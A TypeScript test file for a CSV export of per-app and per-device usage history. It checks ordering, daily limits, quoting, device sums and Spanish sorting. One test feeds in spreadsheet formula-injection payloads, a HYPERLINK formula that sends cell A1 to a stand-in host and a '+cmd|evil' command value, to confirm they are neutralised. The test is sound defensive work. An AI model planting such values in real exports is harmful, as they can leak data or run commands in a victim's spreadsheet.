import {
  csvField,
  DEVICE_HISTORY_CSV_HEADER,
  HISTORY_CSV_HEADER,
  usageByDeviceCsv,
  usageHistoryCsv,
  type HistoryRecord,
} from './usageHistoryCsv';

/** A row of one app's use; without a name, of an app the user can no longer read. */
function record(
  day: string,
  appId: string,
  seconds: number,
  name: string | null,
  packageId = `pkg.${appId}`,
): HistoryRecord {
  const apps = name === null ? null : { name, package_id: packageId };
  return { app_id: appId, day, used_seconds: seconds, apps };
}

describe('the history as CSV', () => {
  it('has the header, then one line per record, oldest first and by app name within a day', () => {
    const csv = usageHistoryCsv(
      [
        record('2026-12-15', 'b', 600, 'YouTube'),
        record('2026-12-14', 'b', 3900, 'YouTube'),
        record('2026-12-15', 'a', 0, 'Instagram'),
      ],
      new Map([
        ['a', { daily_limit_seconds: 1800 }],
        ['b', { daily_limit_seconds: 3600 }],
      ]),
    );
    expect(csv.split('\n')).toEqual([
      HISTORY_CSV_HEADER,
      '2026-12-14,YouTube,pkg.b,3900,3600',
      '2026-12-15,Instagram,pkg.a,0,1800',
      '2026-12-15,YouTube,pkg.b,600,3600',
    ]);
    expect(HISTORY_CSV_HEADER).toBe('day,app,package_id,used_seconds,daily_limit_seconds');
  });

  it('gives each day the limit of its weekday: its own entry, else the daily one', () => {
    // 2026-12-14 is a Monday; Monday and Wednesday have limits of their own.
    const limits = {
      daily_limit_seconds: 3600,
      weekday_limits: [600, null, 7200, null, null, null, null],
    };
    const csv = usageHistoryCsv(
      ['2026-12-14', '2026-12-15', '2026-12-16', '2026-12-21'].map((day) =>
        record(day, 'a', 100, 'Instagram'),
      ),
      new Map([['a', limits]]),
    );
    expect(csv.split('\n').slice(1)).toEqual([
      '2026-12-14,Instagram,pkg.a,100,600',
      '2026-12-15,Instagram,pkg.a,100,3600',
      '2026-12-16,Instagram,pkg.a,100,7200',
      '2026-12-21,Instagram,pkg.a,100,600',
    ]);
  });

  it('leaves the limit empty for an app no longer monitored, and a missing name empty', () => {
    const csv = usageHistoryCsv([record('2026-12-14', 'gone', 5, null)], new Map());
    expect(csv.split('\n')[1]).toBe('2026-12-14,,,5,');
  });

  it('quotes a name that holds a comma, a quote or a line break, so columns stay put', () => {
    const csv = usageHistoryCsv(
      [
        record('2026-12-14', 'a', 1, 'Fotos, vídeos'),
        record('2026-12-15', 'b', 2, 'El "mejor"'),
        record('2026-12-16', 'c', 3, 'dos\nlíneas'),
      ],
      new Map(),
    );
    expect(csv).toBe(
      [
        HISTORY_CSV_HEADER,
        '2026-12-14,"Fotos, vídeos",pkg.a,1,',
        '2026-12-15,"El ""mejor""",pkg.b,2,',
        '2026-12-16,"dos\nlíneas",pkg.c,3,',
      ].join('\n'),
    );
  });

  it('is only the header when nothing was recorded', () => {
    expect(usageHistoryCsv([], new Map())).toBe(HISTORY_CSV_HEADER);
  });

  it('neutralises a name or package id a spreadsheet would run as a formula', () => {
    const csv = usageHistoryCsv(
      [
        record('2026-12-14', 'a', 1, '=HYPERLINK("http://x.example/?"&A1,"Abrir")', '+cmd|evil'),
        record('2026-12-15', 'b', 2, '@SUM(A1:A9)', '-2+3'),
      ],
      new Map([['a', { daily_limit_seconds: 60 }]]),
    );
    expect(csv.split('\n').slice(1)).toEqual([
      '2026-12-14,"\'=HYPERLINK(""http://x.example/?""&A1,""Abrir"")",\'+cmd|evil,1,60',
      "2026-12-15,'@SUM(A1:A9),'-2+3,2,",
    ]);
  });
});

describe('the names of one day', () => {
  // Shuffled; in order: digits by value, accents aside, ñ after n.
  const names = ['Juego 10', 'Zoo', 'Ñandú', 'juego 2', 'Éxito', 'Nube', 'Ábaco', 'Eco', 'abeja'];
  const ordered = ['Ábaco', 'abeja', 'Eco', 'Éxito', 'juego 2', 'Juego 10', 'Nube', 'Ñandú', 'Zoo'];

  it('come in the order a Spanish reader expects, in both files', () => {
    const rows = names.map((name, i) => ({
      ...record('2026-12-14', `app${i}`, 60, name),
      device_id: `device${i}`,
      devices: { name, removed_at: null },
    }));
    const appColumn = (csv: string, column: number) =>
      csv
        .split('\n')
        .slice(1)
        .map((line) => line.split(',')[column]);
    expect(appColumn(usageHistoryCsv(rows, new Map()), 1)).toEqual(ordered);
    // There the devices come first: named as their apps here.
    expect(appColumn(usageByDeviceCsv(rows), 1)).toEqual(ordered);
    const oneDevice = rows.map((row) => ({
      ...row,
      device_id: 'd',
      devices: { name: 'Pixel', removed_at: null },
    }));
    expect(appColumn(usageByDeviceCsv(oneDevice), 2)).toEqual(ordered);
  });
});

describe('one CSV field', () => {
  it.each([
    ['plain text', 'YouTube', 'YouTube'],
    ['a leading =', '=1+1', "'=1+1"],
    ['a leading +', '+34 600', "'+34 600"],
    ['a leading -', '-1', "'-1"],
    ['a leading @', '@cmd', "'@cmd"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading carriage return, quoted for its line break', '\r=1', '"\'\r=1"'],
    ['a formula that also holds a comma', '=SUM(A1,B1)', '"\'=SUM(A1,B1)"'],
    ['a sign later in the text', 'a=b+c-d@e', 'a=b+c-d@e'],
    ['a lone quote', '"', '""""'],
    ['empty text', '', ''],
  ])('%s', (_case, value, expected) => {
    expect(csvField(value)).toBe(expected);
  });

  it.each([
    [3600, '3600'],
    [0, '0'],
    [null, ''],
    [undefined, ''],
  ])('writes %p as %p', (value, expected) => {
    expect(csvField(value)).toBe(expected);
  });
});

describe('the history of several devices', () => {
  const onDevice = (base: HistoryRecord, deviceId: string, name: string): HistoryRecord => ({
    ...base,
    device_id: deviceId,
    devices: { name, removed_at: null },
  });
  const rows = [
    onDevice(record('2026-12-15', 'a', 2400, 'Instagram'), 'phone', 'Pixel 7'),
    onDevice(record('2026-12-15', 'a', 1800, 'Instagram'), 'tab', 'Navegador'),
    onDevice(record('2026-12-15', 'b', 60, 'YouTube'), 'tab', 'Navegador'),
    onDevice(record('2026-12-14', 'a', 100, 'Instagram'), 'tab', 'Navegador'),
  ];

  it('sums the devices per day and app, under the same header', () => {
    const csv = usageHistoryCsv(rows, new Map([['a', { daily_limit_seconds: 3600 }]]));
    expect(csv.split('\n')).toEqual([
      HISTORY_CSV_HEADER,
      '2026-12-14,Instagram,pkg.a,100,3600',
      '2026-12-15,Instagram,pkg.a,4200,3600',
      '2026-12-15,YouTube,pkg.b,60,',
    ]);
    // The records given are left as they were.
    expect(rows[0].used_seconds).toBe(2400);
  });

  it('writes a line per day, device and app in the file by device, names made safe', () => {
    const csv = usageByDeviceCsv([
      ...rows,
      onDevice(record('2026-12-15', 'a', 5, 'Instagram'), 'old', '=Dispositivo, anterior'),
    ]);
    expect(csv.split('\n')).toEqual([
      DEVICE_HISTORY_CSV_HEADER,
      '2026-12-14,Navegador,Instagram,pkg.a,100',
      `2026-12-15,"'=Dispositivo, anterior",Instagram,pkg.a,5`,
      '2026-12-15,Navegador,Instagram,pkg.a,1800',
      '2026-12-15,Navegador,YouTube,pkg.b,60',
      '2026-12-15,Pixel 7,Instagram,pkg.a,2400',
    ]);
    expect(DEVICE_HISTORY_CSV_HEADER).toBe('day,device,app,package_id,used_seconds');
  });

  it('names a removed device as removed, in both files its figures stay in', () => {
    const removed = (base: HistoryRecord): HistoryRecord => ({
      ...base,
      devices: { name: 'Pixel 7', removed_at: '2026-12-15T10:00:00+00:00' },
    });
    const withRemoved = [removed(rows[0]), ...rows.slice(1)];
    expect(usageByDeviceCsv(withRemoved).split('\n')).toContain(
      '2026-12-15,Pixel 7 (eliminado),Instagram,pkg.a,2400',
    );
    expect(usageByDeviceCsv(rows)).not.toContain('(eliminado)');
    expect(usageHistoryCsv(withRemoved, new Map()).split('\n')).toContain(
      '2026-12-15,Instagram,pkg.a,4200,',
    );
  });
});
